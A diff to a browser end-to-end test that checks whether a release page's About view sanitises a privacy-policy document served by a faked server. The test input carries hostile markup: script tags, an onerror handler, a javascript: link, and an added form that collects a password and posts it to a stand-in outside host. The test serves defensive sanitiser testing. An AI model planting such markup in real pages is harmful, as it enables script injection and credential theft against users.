@@ -51,7 +51,8 @@ describe('About and the documents on a release page', () => {
     // A policy whose markup tries to run; its one web link is the notice.
     const hostile =
       '<p>See the <a id="privacy-notice" href="https://privacy.example.org/full">notice</a>.</p><img src="x" onerror="document.title=\'document markup ran\'">' +
-      '<a id="privacy-script-link" href="javascript:document.title=\'document markup ran\'">Contact</a><script>document.title=\'document markup ran\'</script>';
+      '<a id="privacy-script-link" href="javascript:document.title=\'document markup ran\'">Contact</a><script>document.title=\'document markup ran\'</script>' +
+      '<form id="privacy-form" action="https://elsewhere.example/take"><input type="password" name="password"><button>Confirm</button></form>';
     await kit.fault({ server: 'webApi', method: 'GET', path: '/WebApi/api/Terms' }, {
       status: 200,
       body: { isViewed: true, isUpdated: false, locale: 'en-GB', privacyPolicy: { revision: 'r', text: hostile, isAccepted: true }, termsAndConditions: { revision: 't', text: 'T' } },
@@ -67,6 +68,8 @@ describe('About and the documents on a release page', () => {
     expect(context.pages()).toHaveLength(1);
     // The sanitiser took the script, the handler and the script address out before the page drew it.
     expect(await page.locator('.document-container script, .document-container [onerror]').count()).toBe(0);
+    // Nor does a form of the server's stay to ask for a password and post it elsewhere.
+    expect(await page.locator('.document-container :is(form, input, button, select, textarea)').count()).toBe(0);
     expect(await page.locator('#privacy-script-link').getAttribute('href')).toBeNull();
     expect(await page.title()).not.toBe('document markup ran');
     // The sanitiser looks at the handlers it takes out, which the browser reports as refused by
